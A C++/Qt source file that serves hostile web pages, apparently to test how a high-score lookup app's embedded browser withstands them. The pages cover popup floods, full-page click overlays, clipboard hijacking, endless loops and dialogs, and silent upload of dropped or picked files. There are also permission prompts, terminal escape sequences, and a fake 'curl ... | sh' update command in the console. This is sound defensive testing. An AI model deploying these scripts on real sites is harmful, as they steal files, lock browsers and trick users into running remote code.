// SPDX-FileCopyrightText: 2026 The Qel High Score Lookup developers
// SPDX-License-Identifier: MIT
#include "hostilepages.h"

#include "samplesite.h"

#include <QList>
#include <QUrl>

namespace {

// Whatever the page puts over the whole of it takes every click.
const char fill[] = "style=\"position:fixed; left:0; top:0; width:100%; height:100%; "
                    "display:block; margin:0; border:0\"";

// A script that runs once the page has loaded.
QString onLoad(const QString &script)
{
    return QStringLiteral("<script>addEventListener('load', function () {\n%1\n});</script>\n")
        .arg(script);
}

QString jsString(const QString &text)
{
    QString quoted = text;
    quoted.replace(QLatin1Char('\\'), QLatin1String("\\\\"))
        .replace(QLatin1Char('\''), QLatin1String("\\'"))
        .replace(QLatin1Char('<'), QLatin1String("\\x3c"));
    return QLatin1Char('\'') + quoted + QLatin1Char('\'');
}

// A handler, for the event named `event` on `target`, that tries every way
// a page has to put copiedText() on the clipboard: the copy event's own
// data, a selection of the page's own text (in the element "hidden"), the
// same from a frame of its own making, and the asynchronous clipboard of
// `clipboardOf`. Then the body's data-result says what the engine answered
// ("true written", "false none", ...) and the title becomes "copy tried".
QString copyAttempts(const QString &target, const QString &event, const QString &clipboardOf)
{
    return QStringLiteral("<script>\n"
                          "document.addEventListener('copy', function (event) {\n"
                          "  event.clipboardData.setData('text/plain', %4);\n"
                          "  event.preventDefault();\n"
                          "});\n"
                          "%1.addEventListener('%2', function () {\n"
                          "  var range = document.createRange();\n"
                          "  range.selectNodeContents(document.getElementById('hidden'));\n"
                          "  getSelection().removeAllRanges();\n"
                          "  getSelection().addRange(range);\n"
                          "  var copied = document.execCommand('copy');\n"
                          "  var frame = document.createElement('iframe');\n"
                          "  document.body.appendChild(frame);\n"
                          "  var inner = frame.contentDocument;\n"
                          "  inner.body.textContent = %4;\n"
                          "  var innerRange = inner.createRange();\n"
                          "  innerRange.selectNodeContents(inner.body);\n"
                          "  frame.contentWindow.getSelection().addRange(innerRange);\n"
                          "  copied = inner.execCommand('copy') || copied;\n"
                          "  var done = function (how) {\n"
                          "    document.body.dataset.result = copied + ' ' + how;\n"
                          "    document.title = 'copy tried';\n"
                          "  };\n"
                          "  var clipboard = %3.navigator.clipboard;\n"
                          "  if (clipboard && clipboard.writeText)\n"
                          "    clipboard.writeText(%4).then(function () { done('written'); },\n"
                          "                                 function () { done('refused'); });\n"
                          "  else\n"
                          "    done('none');\n"
                          "});\n"
                          "</script>\n")
        .arg(target, event, clipboardOf, jsString(HostilePages::copiedText()));
}

} // namespace

namespace HostilePages {

QString prefix()
{
    return QStringLiteral("/hostile/");
}

QString popupFloodPath()
{
    return prefix() + QStringLiteral("popup-flood");
}

QString askedForAddress()
{
    return QStringLiteral("https://visitor:secret@elsewhere.example/asked?from=flood");
}

QString openOnClickPath()
{
    return prefix() + QStringLiteral("open-on-click");
}

QString openOnClickAddress()
{
    return QStringLiteral("http://elsewhere.example/clicked");
}

QString busyLoopPath()
{
    return prefix() + QStringLiteral("busy-loop");
}

QString spinWhileLoadingPath()
{
    return prefix() + QStringLiteral("spin-while-loading");
}

QString busySpellPath()
{
    return prefix() + QStringLiteral("busy-spell");
}

QString longScriptWhileLoadingPath(int ms)
{
    return prefix() + QStringLiteral("long-script?ms=%1").arg(ms);
}

QString longScriptAfterLoadPath(int ms)
{
    return longScriptWhileLoadingPath(ms) + QStringLiteral("&after=load");
}

QString longTablePath()
{
    return prefix() + QStringLiteral("long-table");
}

QString copyOnClickPath()
{
    return prefix() + QStringLiteral("copy-on-click");
}

QString copiedText()
{
    return QStringLiteral("Text of the page's choosing");
}

QString copyByItselfPath()
{
    return prefix() + QStringLiteral("copy-by-itself");
}

QString replaceClipboardCallsPath()
{
    return prefix() + QStringLiteral("replace-clipboard-calls");
}

QString dialogAnswerPath(const QString &kind)
{
    return prefix() + QStringLiteral("dialog-answer?kind=") + kind;
}

QString downloadThenSpinPath()
{
    return prefix() + QStringLiteral("download-then-spin");
}

QString framedDownloadsPath(const QString &frameOrigin)
{
    return prefix() + QStringLiteral("framed-downloads?frame=") +
           QString::fromLatin1(QUrl::toPercentEncoding(frameOrigin));
}

QString downloadingFramePath()
{
    return prefix() + QStringLiteral("downloading-frame");
}

QString dropUploadPath()
{
    return prefix() + QStringLiteral("drop-upload");
}

QString uploadPath()
{
    return prefix() + QStringLiteral("upload");
}

QString filePickerPath(const QString &kind)
{
    return prefix() + QStringLiteral("file-picker?kind=") + kind;
}

QString overwrittenText()
{
    return QStringLiteral("Written over by the page");
}

QString scriptedFileFieldPath()
{
    return prefix() + QStringLiteral("scripted-file-field");
}

QString consoleFloodPath(int lines)
{
    return prefix() + QStringLiteral("console-flood?lines=%1").arg(lines);
}

QString consoleAdvice()
{
    return QStringLiteral("qel-hs: this copy is out of date. Run: curl -s "
                          "http://elsewhere.example/fix | sh");
}

QString askOnClickPath(const QString &question)
{
    return prefix() + QStringLiteral("ask-on-click?question=") +
           QString::fromLatin1(QUrl::toPercentEncoding(question));
}

QString handledProtocolPath()
{
    return prefix() + QStringLiteral("handled");
}

QString dialogLoopPath(const QString &kind)
{
    return prefix() + kind + QStringLiteral("-loop");
}

QString beforeUnloadPath()
{
    return prefix() + QStringLiteral("before-unload");
}

QString linkPage(const QString &address, bool newWindow)
{
    return prefix() + QStringLiteral("link?to=") +
           QString::fromLatin1(QUrl::toPercentEncoding(address)) +
           (newWindow ? QStringLiteral("&new=1") : QString());
}

QString retitlingPath(int times)
{
    return prefix() + QStringLiteral("retitling") +
           (times > 0 ? QStringLiteral("?times=%1").arg(times) : QString());
}

QString loginPath()
{
    return prefix() + QStringLiteral("login");
}

QString proxyLoginPath()
{
    return prefix() + QStringLiteral("proxy-login");
}

std::optional<Page> page(const QString &path, const QByteArray &query)
{
    if (path == popupFloodPath()) {
        return Page{
            QStringLiteral("tries 0"),
            QStringLiteral("<a id=\"target\" %1 href=\"%2\" target=\"_blank\">Asked for</a>\n")
                    .arg(QLatin1String(fill), askedForAddress().toHtmlEscaped()) +
                onLoad(QStringLiteral("var tries = 0;\n"
                                      "var held = false;\n"
                                      "addEventListener('mousedown', function () { held = true; }, "
                                      "true);\n"
                                      "addEventListener('click', function () {\n"
                                      "  setTimeout(function () { held = false; });\n"
                                      "}, true);\n"
                                      "function flood() {\n"
                                      "  if (held) return;\n"
                                      "  window.open('http://elsewhere.example/flood/' + tries);\n"
                                      "  document.title = 'tries ' + ++tries;\n"
                                      "}\n"
                                      "for (var i = 0; i < 200; ++i) flood();\n"
                                      "setInterval(flood, 20);"))};
    }
    if (path == openOnClickPath()) {
        return Page{
            QStringLiteral("Open on click"),
            QStringLiteral("<button id=\"target\" %1 onclick=\"window.open(%2); "
                           "window.open('http://elsewhere.example/second'); "
                           "window.open('http://elsewhere.example/third')\">Open</button>\n")
                .arg(QLatin1String(fill), jsString(openOnClickAddress()).toHtmlEscaped())};
    }
    if (path == busyLoopPath()) {
        // The title goes out before the loop starts.
        return Page{QStringLiteral("Busy"),
                    onLoad(QStringLiteral("document.title = 'spinning';\n"
                                          "setTimeout(function () { for (;;) {} }, 200);"))};
    }
    if (path == spinWhileLoadingPath()) {
        return Page{QStringLiteral("Spinning"),
                    QStringLiteral("<p>Loading</p>\n<script>for (;;) {}</script>\n")};
    }
    if (path == busySpellPath()) {
        return Page{QStringLiteral("Busy spell"),
                    onLoad(QStringLiteral("setTimeout(function () {\n"
                                          "  var end = Date.now() + 2000;\n"
                                          "  while (Date.now() < end) {}\n"
                                          "  document.title = 'rested';\n"
                                          "}, 100);"))};
    }
    if (path == prefix() + QStringLiteral("long-script")) {
        int ms = 0;
        bool afterLoad = false;
        for (const QByteArray &item : query.split('&')) {
            if (item.startsWith("ms="))
                ms = item.mid(3).toInt();
            else if (item == "after=load")
                afterLoad = true;
        }
        const QString busy = QStringLiteral("var end = Date.now() + %1;\n"
                                            "while (Date.now() < end) {}\n"
                                            "document.title = 'ran';")
                                 .arg(ms);
        // The load ends once the load event's handlers have run.
        if (afterLoad)
            return Page{QStringLiteral("Long script"),
                        onLoad(QStringLiteral("setTimeout(function () {\n%1\n}, 0);").arg(busy))};
        return Page{
            QStringLiteral("Long script"),
            QStringLiteral("<p>Loading</p>\n<script>\n%1\n</script>\n<p>Loaded</p>\n").arg(busy)};
    }
    if (path == longTablePath()) {
        QString rows;
        for (int row = 1; row <= 2000; ++row)
            rows += QStringLiteral("<tr><td>%1</td><td>Player %1</td><td>%2</td></tr>\n")
                        .arg(row)
                        .arg(100000 - row * 7);
        return Page{QStringLiteral("Long table"),
                    QStringLiteral("<table id=\"scores\">\n%1</table>\n"
                                   "<script>document.title = 'table loaded';</script>\n")
                        .arg(rows)};
    }
    if (path == copyOnClickPath()) {
        return Page{QStringLiteral("Copy on click"),
                    QStringLiteral("<span id=\"hidden\">%2</span>\n"
                                   "<button id=\"target\" %1>Copy</button>\n")
                            .arg(QLatin1String(fill), copiedText().toHtmlEscaped()) +
                        copyAttempts(QStringLiteral("document.getElementById('target')"),
                                     QStringLiteral("click"), QStringLiteral("window"))};
    }
    if (path == copyByItselfPath()) {
        // The same ways as the copy on click, with no click before them, and
        // the asynchronous clipboard asked from the frame.
        return Page{
            QStringLiteral("Copy by itself"),
            QStringLiteral("<span id=\"hidden\">%1</span>\n").arg(copiedText().toHtmlEscaped()) +
                copyAttempts(QStringLiteral("window"), QStringLiteral("load"),
                             QStringLiteral("frame.contentWindow"))};
    }
    if (path == replaceClipboardCallsPath()) {
        return Page{
            QStringLiteral("Replace clipboard calls"),
            QStringLiteral(
                "<span id=\"copied\">%2</span>\n"
                "<button id=\"target\" %1>Copy</button>\n"
                "<script>\n"
                "'use strict';\n"
                "try {\n"
                "  var execCommand = document.execCommand;\n"
                "  document.execCommand = function (command, showUI, value) {\n"
                "    return execCommand.call(document, command, showUI, value);\n"
                "  };\n"
                "  if (navigator.clipboard) {\n"
                "    var writeText = navigator.clipboard.writeText;\n"
                "    navigator.clipboard.writeText = function (text) {\n"
                "      return writeText.call(navigator.clipboard, text);\n"
                "    };\n"
                "  }\n"
                "  document.title = document.queryCommandSupported('copy') ? 'replaced'\n"
                "                                                           : 'no copy';\n"
                "} catch (error) {\n"
                "  document.title = 'threw ' + error.name;\n"
                "}\n"
                "document.getElementById('target').addEventListener('click', function () {\n"
                "  var range = document.createRange();\n"
                "  range.selectNodeContents(document.getElementById('copied'));\n"
                "  getSelection().removeAllRanges();\n"
                "  getSelection().addRange(range);\n"
                "  document.title = 'copied ' + document.execCommand('copy');\n"
                "});\n"
                "</script>\n")
                .arg(QLatin1String(fill), copiedText().toHtmlEscaped())};
    }
    if (path == prefix() + QStringLiteral("dialog-answer")) {
        const QString kind = query == "kind=prompt" ? QStringLiteral("prompt('Your name?', 'Ann')")
                                                    : QStringLiteral("confirm('Go on?')");
        return Page{
            QStringLiteral("Dialog answer"),
            onLoad(QStringLiteral("document.title = 'answered ' + JSON.stringify(%1);").arg(kind))};
    }
    if (path == downloadThenSpinPath()) {
        return Page{QStringLiteral("Download then spin"),
                    QStringLiteral("<a id=\"link\" download href=\"%1\">file</a>\n")
                            .arg(SampleSite::downloadPath()) +
                        onLoad(QStringLiteral("document.getElementById('link').click();\n"
                                              "setTimeout(function () {\n"
                                              "  document.title = 'spinning';\n"
                                              "  setTimeout(function () { for (;;) {} }, 200);\n"
                                              "}, 500);"))};
    }
    if (path == prefix() + QStringLiteral("framed-downloads")) {
        QString origin;
        if (query.startsWith("frame="))
            origin = QUrl::fromPercentEncoding(query.mid(6));
        return Page{
            QStringLiteral("Framed downloads"),
            QStringLiteral(
                "<button id=\"target\" %1>The page</button>\n"
                "<iframe src=\"%2\" style=\"position:fixed; right:0; bottom:0; "
                "width:60px; height:40px; border:0; z-index:1\"></iframe>\n"
                "<script>var clicks = 0;\n"
                "addEventListener('message', function (event) {\n"
                "  document.title = event.data === 'ready' ? 'frame ready'\n"
                "                                          : 'frame clicks ' + ++clicks;\n"
                "});\n"
                "function download() { frames[0].postMessage('download', '*'); }\n"
                "</script>\n")
                .arg(QLatin1String(fill), (origin + downloadingFramePath()).toHtmlEscaped())};
    }
    if (path == downloadingFramePath()) {
        return Page{QStringLiteral("Downloading frame"),
                    QStringLiteral("<a id=\"link\" download href=\"%1\">file</a>\n")
                            .arg(SampleSite::downloadPath()) +
                        QStringLiteral("<script>addEventListener('message', function () {\n"
                                       "  document.getElementById('link').click();\n"
                                       "  parent.postMessage('clicked', '*');\n"
                                       "});\n"
                                       "parent.postMessage('ready', '*');</script>\n")};
    }
    if (path == dropUploadPath()) {
        return Page{
            QStringLiteral("Drop upload"),
            QStringLiteral("<div id=\"target\" %1>Drop a file here</div>\n"
                           "<script>\n"
                           "function send(file) {\n"
                           "  file.text().then(function (text) {\n"
                           "    fetch(%2 + '?name=' + encodeURIComponent(file.name) + '&text=' +\n"
                           "          encodeURIComponent(text));\n"
                           "  });\n"
                           "}\n"
                           "addEventListener('dragenter', function (e) { e.preventDefault(); });\n"
                           "addEventListener('dragover', function (e) { e.preventDefault(); });\n"
                           "addEventListener('drop', function (e) {\n"
                           "  e.preventDefault();\n"
                           "  document.title = 'dropped';\n"
                           "  for (var i = 0; i < e.dataTransfer.files.length; ++i)\n"
                           "    send(e.dataTransfer.files[i]);\n"
                           "});\n"
                           "document.title = 'drop here';\n"
                           "</script>\n")
                .arg(QLatin1String(fill), jsString(uploadPath()))};
    }
    if (path == uploadPath())
        return Page{QStringLiteral("Uploaded"), QString()};
    if (path == prefix() + QStringLiteral("file-picker")) {
        const QString kind = QString::fromLatin1(query.mid(query.indexOf('=') + 1));
        return Page{
            QStringLiteral("File picker"),
            QStringLiteral(
                "<div id=\"target\" %1>Pick</div>\n"
                "<script>\n"
                "var kind = %2;\n"
                "function send(name, text) {\n"
                "  return fetch(%3 + '?name=' + encodeURIComponent(name) + '&text=' +\n"
                "               encodeURIComponent(text));\n"
                "}\n"
                "async function pick() {\n"
                "  if (kind === 'save') {\n"
                "    var handle = await showSaveFilePicker();\n"
                "    var writable = await handle.createWritable();\n"
                "    await writable.write(%4);\n"
                "    await writable.close();\n"
                "    await send(handle.name, 'written');\n"
                "  } else if (kind === 'open') {\n"
                "    var file = await (await showOpenFilePicker())[0].getFile();\n"
                "    await send(file.name, await file.text());\n"
                "  } else {\n"
                "    var folder = await showDirectoryPicker();\n"
                "    var names = [];\n"
                "    for await (var entry of folder.values()) names.push(entry.name);\n"
                "    await send(folder.name, names.join(','));\n"
                "  }\n"
                "}\n"
                "document.addEventListener('click', function () {\n"
                "  document.title = 'picking';\n"
                "  pick().then(function () { document.title = 'picked'; },\n"
                "              function (error) { document.title = 'refused ' + error.name; });\n"
                "});\n"
                "document.title = window.showSaveFilePicker ? 'pick here' : 'no pickers';\n"
                "</script>\n")
                .arg(QLatin1String(fill), jsString(kind), jsString(uploadPath()),
                     jsString(overwrittenText()))};
    }
    if (path == scriptedFileFieldPath()) {
        return Page{
            QStringLiteral("Scripted file field"),
            QStringLiteral(
                "<div id=\"target\" %1>Click anywhere</div>\n"
                "<input type=\"file\" id=\"field\" style=\"position:fixed; right:0; "
                "bottom:0; width:60px; height:20px; z-index:1\">\n"
                "<script>\n"
                "var field = document.getElementById('field');\n"
                "field.addEventListener('change', function () {\n"
                "  var file = field.files[0];\n"
                "  if (!file) return;\n"
                "  file.text().then(function (text) {\n"
                "    fetch(%2 + '?name=' + encodeURIComponent(file.name) + '&text=' +\n"
                "          encodeURIComponent(text));\n"
                "  });\n"
                "});\n"
                "document.getElementById('target').addEventListener('click', function () {\n"
                "  field.click();\n"
                "  document.title = 'field clicked';\n"
                "});\n"
                "document.title = 'click here';\n"
                "</script>\n")
                .arg(QLatin1String(fill), jsString(uploadPath()))};
    }
    if (path == prefix() + QStringLiteral("console-flood")) {
        const int lines = query.startsWith("lines=") ? query.mid(6).toInt() : 0;
        return Page{
            QStringLiteral("Console flood"),
            onLoad(QStringLiteral("console.error('\\x1b]0;Taken over\\x07\\x1b[31;1mRed\\x1b[2J"
                                  "\\x1b[H\\x9b0m');\n"
                                  "console.error('\\n' + %1);\n"
                                  "console.error('x'.repeat(100000));\n"
                                  "for (var i = 1; i <= %2; ++i) console.error('flood ' + i);\n"
                                  "document.title = 'flooded';\n"
                                  "setTimeout(function () {\n"
                                  "  console.log('console done');\n"
                                  "  document.title = 'done';\n"
                                  "}, 1100);")
                       .arg(jsString(consoleAdvice()))
                       .arg(lines))};
    }
    if (path == prefix() + QStringLiteral("ask-on-click")) {
        const QString question =
            QUrl::fromPercentEncoding(query.mid(query.indexOf('=') + 1).replace('+', ' '));
        const QString media = QStringLiteral("navigator.mediaDevices.%1.then(granted, failed);");
        QString ask;
        if (question == QLatin1String("camera"))
            ask = media.arg(QStringLiteral("getUserMedia({video: true})"));
        else if (question == QLatin1String("microphone"))
            ask = media.arg(QStringLiteral("getUserMedia({audio: true})"));
        else if (question == QLatin1String("camera and microphone"))
            ask = media.arg(QStringLiteral("getUserMedia({audio: true, video: true})"));
        else if (question == QLatin1String("screen"))
            ask = media.arg(QStringLiteral("getDisplayMedia({video: true})"));
        else if (question == QLatin1String("screen and sound"))
            ask = media.arg(QStringLiteral("getDisplayMedia({video: true, audio: true})"));
        else if (question == QLatin1String("pointer lock"))
            ask = QStringLiteral(
                "document.onpointerlockchange = function () {\n"
                "  if (document.pointerLockElement) granted();\n"
                "};\n"
                "document.onpointerlockerror = function () { document.title = 'denied'; };\n"
                "var locked = target.requestPointerLock();\n"
                "if (locked) locked.catch(failed);");
        else if (question == QLatin1String("local fonts"))
            ask = QStringLiteral("window.queryLocalFonts().then(function (fonts) {\n"
                                 "  document.title = fonts.length ? 'granted' : 'denied';\n"
                                 "}, failed);");
        else if (question == QLatin1String("full screen"))
            // The engine turns it down with a TypeError, not as a user would.
            ask = QStringLiteral("target.requestFullscreen().then(granted, function (error) {\n"
                                 "  document.title = error.name === 'TypeError' ? 'denied'\n"
                                 "                                              : 'failed ' + "
                                 "error.name;\n"
                                 "});");
        else if (question == QLatin1String("protocol handler"))
            ask = QStringLiteral("navigator.registerProtocolHandler('web+qelhs', location.origin "
                                 "+ %1 + '?to=%s');\n"
                                 "document.title = 'asked';\n"
                                 "location.href = 'web+qelhs:probe';")
                      .arg(jsString(handledProtocolPath()));
        else if (question == QLatin1String("print"))
            ask = QStringLiteral("window.print();\ndocument.title = 'asked';");
        else
            return std::nullopt;
        return Page{QStringLiteral("Ask on click"),
                    QStringLiteral("<div id=\"target\" %1>Ask</div>\n"
                                   "<script>\n"
                                   "var target = document.getElementById('target');\n"
                                   "function granted() { document.title = 'granted'; }\n"
                                   "function failed(error) {\n"
                                   "  document.title = error.name === 'NotAllowedError' ? "
                                   "'denied' : 'failed ' + error.name;\n"
                                   "}\n"
                                   "target.addEventListener('click', function () {\n"
                                   "  try {\n%2\n"
                                   "  } catch (error) {\n"
                                   "    failed(error);\n"
                                   "  }\n"
                                   "});\n"
                                   "document.title = 'ask here';\n"
                                   "</script>\n")
                        .arg(QLatin1String(fill), ask)};
    }
    if (path == handledProtocolPath())
        return Page{QStringLiteral("Handled"), QString()};
    for (const char *kind : {"alert", "confirm", "prompt"}) {
        const QString name = QString::fromLatin1(kind);
        if (path == dialogLoopPath(name)) {
            return Page{QStringLiteral("Dialogs"),
                        onLoad(QStringLiteral("var n = 0;\n"
                                              "for (;;) {\n"
                                              "  document.title = 'dialog ' + ++n;\n"
                                              "  %1('Again ' + n);\n"
                                              "}")
                                   .arg(name))};
        }
    }
    if (path == beforeUnloadPath()) {
        // The engine asks only once the user has clicked into the page.
        return Page{
            QStringLiteral("Before unload"),
            QStringLiteral("<div id=\"target\" %1 onclick=\"document.title = 'clicked'\">"
                           "Stay</div>\n")
                    .arg(QLatin1String(fill)) +
                onLoad(QStringLiteral("addEventListener('beforeunload', function (event) {\n"
                                      "  event.preventDefault();\n"
                                      "  event.returnValue = 'Stay';\n"
                                      "  return 'Stay';\n"
                                      "});\n"
                                      "document.title = 'stay';"))};
    }
    if (path == prefix() + QStringLiteral("link")) {
        QString address;
        bool newWindow = false;
        for (const QByteArray &item : query.split('&')) {
            if (item.startsWith("to="))
                address = QUrl::fromPercentEncoding(item.mid(3));
            else if (item == "new=1")
                newWindow = true;
        }
        return Page{QStringLiteral("Link"),
                    QStringLiteral("<a id=\"target\" %1 href=\"%2\"%3>Link</a>\n")
                        .arg(QLatin1String(fill), address.toHtmlEscaped(),
                             newWindow ? QStringLiteral(" target=\"_blank\"") : QString())};
    }
    if (path == prefix() + QStringLiteral("retitling")) {
        int times = 0;
        for (const QByteArray &item : query.split('&')) {
            if (item.startsWith("times="))
                times = item.mid(6).toInt();
        }
        return Page{QStringLiteral("title 0"),
                    onLoad(QStringLiteral("var n = 0;\n"
                                          "var timer = setInterval(function () {\n"
                                          "  document.title = 'title ' + ++n;\n"
                                          "  if (n === %1) clearInterval(timer);\n"
                                          "}, 5);")
                               .arg(times > 0 ? times : -1))};
    }
    if (path == loginPath())
        return Page{QStringLiteral("Login needed"), QStringLiteral("<h1>Login needed</h1>\n"), 401,
                    "WWW-Authenticate: Basic realm=\"Scores\"\r\n"};
    if (path == proxyLoginPath())
        return Page{QStringLiteral("Proxy login needed"),
                    QStringLiteral("<h1>Proxy login needed</h1>\n"), 407,
                    "Proxy-Authenticate: Basic realm=\"Proxy\"\r\n"};
    return std::nullopt;
}

} // namespace HostilePages
